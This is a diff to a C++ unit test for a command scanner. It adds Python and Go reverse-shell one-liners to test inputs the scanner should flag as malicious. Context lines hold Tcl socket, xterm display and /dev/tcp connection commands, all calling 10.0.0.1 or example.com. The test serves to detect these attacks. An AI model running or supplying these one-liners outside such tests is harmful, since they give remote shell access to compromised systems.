@@ -170,6 +170,13 @@ TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
       {"echo 'set s [socket 10.0.0.1 4242];while 42 { gets $s c;set e \"exec $c\";"
        "puts $s [eval $e] }' | tclsh",
        ThreatLevel::MALICIOUS, "tclsh socket"},
+      {"python3 -c 'a=__import__;s=a(\"socket\").socket;o=a(\"os\").dup2;c=s();"
+       "c.connect((\"10.0.0.1\",4242));o(c.fileno(),0);o(c.fileno(),1)'",
+       ThreatLevel::MALICIOUS, "dup2"},
+      {"echo 'package main;import\"os/exec\";import\"net\";func main(){c,_:=net.Dial(\"tcp\","
+       "\"10.0.0.1:4242\");cmd:=exec.Command(\"/bin/sh\");cmd.Stdin=c;cmd.Run()}' > /tmp/t.go "
+       "&& go run /tmp/t.go",
+       ThreatLevel::MALICIOUS, "net.Dial"},
       {"xterm -display 10.0.0.1:1", ThreatLevel::MALICIOUS, "display"},
       // A raw connection with no shell behind it is worth a look, no more.
       {"exec 3<>/dev/tcp/example.com/80", ThreatLevel::SUSPICIOUS, "Raw network connection"},
